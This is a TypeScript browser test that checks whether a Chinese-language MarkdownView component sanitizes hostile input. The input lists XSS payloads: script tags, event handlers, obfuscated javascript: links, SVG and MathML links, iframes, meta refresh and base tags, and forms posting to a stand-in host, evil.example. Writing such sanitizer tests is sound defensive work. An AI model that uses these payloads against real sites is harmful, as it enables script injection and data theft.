import { mkdir, rm, writeFile } from 'node:fs/promises';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Browser, Locator, Page, Request } from 'playwright-core';
import { build, preview, type PreviewServer } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type PhonePage, launchBrowser, newPhonePage } from './harness';

// Until the article screens exist, MarkdownView is driven on a page of its own, built from the real component.
const projectDir = fileURLToPath(new URL('..', import.meta.url));
const fixtureDir = join(projectDir, 'e2e', 'out', 'markdown-fixture');
const SERVICE_ORIGIN = 'http://media.test';

// One tiny PNG answers every image request, so nothing outside the page is ever reached.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

// Anything that reaches evil.example, by fetching or by navigating, is a failure.
const HOSTILE = [
  '<script>alert("script")</script>',
  '<img src="https://ok.example/a.png" onload="alert(\'onload\')" onerror="alert(\'onerror\')" alt="外图" width="40" height="40">',
  '![媒体](/api/media/1/file)',
  '[![链接里的图](https://ok.example/b.png)](https://ok.example/via-image)',
  '<a href="javascript:alert(\'href\')">脚本一</a> <a href="JaVaScRiPt:alert(1)">脚本二</a> <a href="&#x6A;avascript:alert(1)">脚本三</a> <a href="java&#x09;script:alert(1)">脚本四</a> [脚本五](javascript:alert(1))',
  '<svg width="120" height="40"><a xlink:href="javascript:alert(\'svg\')"><text x="4" y="24">矢量链接</text></a><animate attributeName="href" to="javascript:alert(1)"/></svg> <svg onload="alert(\'svg onload\')" width="10" height="10"><image href="javascript:alert(1)"/></svg>',
  '<math href="javascript:alert(\'math\')"><mi>公式</mi></math>',
  '<iframe src="https://evil.example/frame" srcdoc="<script>alert(\'frame\')</script>"></iframe> <object data="https://evil.example/object"></object><embed src="https://evil.example/embed">',
  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>表单按钮</button><input type="submit" value="提交"><input type="image" src="https://evil.example/i.png" alt="图形提交"></form>',
  '<button formaction="https://evil.example/formaction" form="login">外挂按钮</button> <button popovertarget="outside-popover">弹层</button> <label for="outside-box">外部勾选</label>',
  '<meta http-equiv="refresh" content="1;url=https://evil.example/refresh"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/link.css">',
  '[站外](https://ok.example/page) [来信](mailto:ops@example.com) [站内](/articles/1) [相对](page.html) <a href="https://ok.example/page" target="_top">顶层</a>',
  '<details open ontoggle="alert(\'toggle\')"><summary>摘要</summary>内容</details>',
  '<map name="m"><area href="javascript:alert(\'area\')" shape="rect" coords="0,0,40,40"></map><img src="https://ok.example/c.png" usemap="#m" width="40" height="40" alt="热区">',
].join('\n\n');

// Styles that would cover or hide the app if they could leave the view; kept apart so they cannot cover the links above.
const STYLE_TRICKS = [
  // A style element that opens the text lands in the parser's head and is lost anyway; after a paragraph it stays.
  '样式',
  '<style>body { display: none } @import url(https://evil.example/import.css);</style>',
  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.5)">遮罩</div>',
  '<div style="position: absolute; inset-block-start: -2000px; inset-inline-start: -2000px; inline-size: 5000px; block-size: 5000px">大块</div>',
].join('\n\n');

const ENTRY = `
import '../../../core/theme.css';
import { render } from 'preact';
import { MarkdownView } from '../../../core/MarkdownView';

const record = window as unknown as { openedImages: string[]; outsideClicks: number };
record.openedImages = [];
record.outsideClicks = 0;

render(
  <main style="padding: 16px">
    <form id="login" action="https://evil.example/login" method="post" onSubmit={(event) => event.preventDefault()}>
      <input id="login-password" name="password" aria-label="密码" />
    </form>
    <button type="button" id="outside-button" onClick={() => { record.outsideClicks += 1; }}>外部按钮</button>
    <input type="checkbox" id="outside-box" aria-label="外部勾选框" />
    <div id="outside-popover" popover="manual">外部弹层</div>
    <section id="hostile"><MarkdownView text={${JSON.stringify(HOSTILE)}} onImage={(url) => record.openedImages.push(url)} /></section>
    <section id="styles"><MarkdownView text={${JSON.stringify(STYLE_TRICKS)}} /></section>
  </main>,
  document.getElementById('root')!,
);
`;

const PAGE = `<!doctype html>
<html lang="zh-CN">
  <head><meta charset="utf-8" /><meta name="viewport" content="width=device-width, initial-scale=1" /><title>MarkdownView</title></head>
  <body><div id="root"></div><script type="module" src="./main.tsx"></script></body>
</html>
`;

type Seen = { url: string; type: string; fromMain: boolean };
type Recorded = { openedImages: string[]; outsideClicks: number };

let server: PreviewServer;
let browser: Browser;
let phone: PhonePage;
let page: Page;
let pageUrl: string;
const seen: Seen[] = [];
const popups: Page[] = [];

beforeAll(async () => {
  pageUrl = await serveFixture();
  browser = await launchBrowser();
  phone = await newPhonePage(browser);
  page = phone.page;
  await phone.context.route('**/*', async (route) => {
    const request = route.request();
    if (request.url().startsWith(pageUrl)) return route.continue();
    seen.push({ url: request.url(), type: request.resourceType(), fromMain: isFromMainFrame(request) });
    if (request.resourceType() === 'image') return route.fulfill({ contentType: 'image/png', body: PNG });
    return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>外部页面</title>' });
  });
  // Registered after the page under test exists, so only windows opened from it are counted.
  phone.context.on('page', (opened) => popups.push(opened));
  await page.goto(pageUrl);
  await page.locator('#hostile .markdown-view').waitFor({ state: 'attached' });
});

afterAll(async () => {
  await phone?.close();
  await browser?.close();
  await server?.close();
});

async function serveFixture(): Promise<string> {
  await rm(fixtureDir, { recursive: true, force: true });
  await mkdir(fixtureDir, { recursive: true });
  await writeFile(join(fixtureDir, 'index.html'), PAGE);
  await writeFile(join(fixtureDir, 'main.tsx'), ENTRY);
  const config = {
    root: fixtureDir,
    configFile: false as const,
    envDir: fixtureDir,
    logLevel: 'silent' as const,
    define: {
      __APP_VERSION__: JSON.stringify('0.0.0-fixture'),
      'import.meta.env.VITE_SERVICE_ORIGIN': JSON.stringify(SERVICE_ORIGIN),
    },
    oxc: { jsx: { runtime: 'automatic' as const, importSource: 'preact' } },
    build: { outDir: 'dist', emptyOutDir: true },
    preview: { host: '127.0.0.1', port: 0 },
  };
  await build(config);
  server = await preview(config);
  return server.resolvedUrls!.local[0];
}

/** A real tap where the element has a box; a scripted click otherwise, which still follows links. */
async function tap(element: Locator): Promise<void> {
  const box = await element.boundingBox();
  if (box && box.width > 0 && box.height > 0) await element.click({ timeout: 3000 });
  else await element.dispatchEvent('click');
}

function isFromMainFrame(request: Request): boolean {
  try {
    return request.frame() === page.mainFrame();
  } catch {
    // A popup's first navigation has no frame yet; it is not the page under test.
    return false;
  }
}

function evilRequests(): string[] {
  return seen.map((request) => request.url).filter((url) => url.includes('evil.example'));
}

describe('MarkdownView in Chromium with hostile text', () => {
  it('leaves no script, handler, script address, form control or page-level tag', async () => {
    const found = await page.evaluate(() => {
      const view = document.querySelector('#hostile .markdown-view')!;
      const all = [...document.querySelectorAll('#hostile *, #styles *')];
      const address = (element: Element) => element.getAttribute('href') ?? element.getAttribute('xlink:href') ?? '';
      return {
        tags: all
          .filter((element) => element.matches('script, iframe, object, embed, meta, base, link, style, form, button, input, select, textarea'))
          .map((element) => element.localName),
        handlers: all.flatMap((element) =>
          [...element.attributes].filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => `${element.localName}[${attribute.name}]`),
        ),
        scriptLinks: [...view.querySelectorAll('a, area')].filter((element) => /^\s*javascript:/i.test(address(element))).length,
        markup: view.innerHTML,
      };
    });
    expect(found.tags).toEqual([]);
    expect(found.handlers).toEqual([]);
    expect(found.scriptLinks).toBe(0);
    expect(found.markup).not.toMatch(/javascript:/i);
    expect(found.markup).toContain('表单按钮');
  });

  it('sends image taps to the viewer with the loaded address, and never to the link around them', async () => {
    const view = page.locator('#hostile .markdown-view');
    for (const image of await view.locator('img').all()) await tap(image);
    const opened = await page.evaluate(() => (window as unknown as Recorded).openedImages);
    expect(opened).toEqual(
      expect.arrayContaining(['https://ok.example/a.png', `${SERVICE_ORIGIN}/api/media/1/file`, 'https://ok.example/b.png']),
    );
    expect(popups.length).toBe(0);
  });

  it('opens only web links, outside the page, and stays on the page whatever is tapped', async () => {
    const view = page.locator('#hostile .markdown-view');
    for (const link of await view.locator('a:not(:has(img)), area').all()) await tap(link);
    for (const control of await view.locator('button, input, label, summary, svg').all()) await tap(control);
    // Try every form that might have slipped through, and one placed in the view after rendering.
    await page.evaluate(() => {
      const inside = document.querySelector('#hostile .markdown-view')!;
      for (const form of inside.querySelectorAll('form')) form.requestSubmit();
      const late = document.createElement('form');
      late.action = 'https://evil.example/late';
      late.innerHTML = '<button>迟到的按钮</button>';
      inside.append(late);
      late.querySelector('button')!.click();
      late.requestSubmit();
    });
    // The meta refresh would fire after one second.
    await page.waitForTimeout(1500);

    expect(page.url()).toBe(pageUrl);
    expect(evilRequests()).toEqual([]);
    expect(seen.filter((request) => request.fromMain && request.type === 'document')).toEqual([]);
    await Promise.all(popups.map((popup) => popup.waitForURL(/^https:/, { timeout: 3000 })));
    expect(popups.map((popup) => popup.url())).toEqual(['https://ok.example/page', 'https://ok.example/page']);

    const outside = await page.evaluate(() => ({
      clicks: (window as unknown as Recorded).outsideClicks,
      checked: document.querySelector<HTMLInputElement>('#outside-box')!.checked,
      popoverOpen: document.querySelector('#outside-popover')!.matches(':popover-open'),
      password: document.querySelector<HTMLInputElement>('#login-password')!.value,
    }));
    expect(outside).toEqual({ clicks: 0, checked: false, popoverOpen: false, password: '' });
  });

  it('keeps styles from the text inside the view', async () => {
    const layout = await page.evaluate(() => {
      const button = document.querySelector('#outside-button')!.getBoundingClientRect();
      const top = document.elementFromPoint(button.left + button.width / 2, button.top + button.height / 2);
      return { bodyDisplay: getComputedStyle(document.body).display, topElementId: top?.id ?? '' };
    });
    expect(layout).toEqual({ bodyDisplay: 'block', topElementId: 'outside-button' });
    expect(evilRequests()).toEqual([]);
  });

  it('raised no dialog and no script error', () => {
    expect(phone.dialogs).toEqual([]);
    expect(phone.consoleErrors).toEqual([]);
    expect(phone.pageErrors).toEqual([]);
  });
});
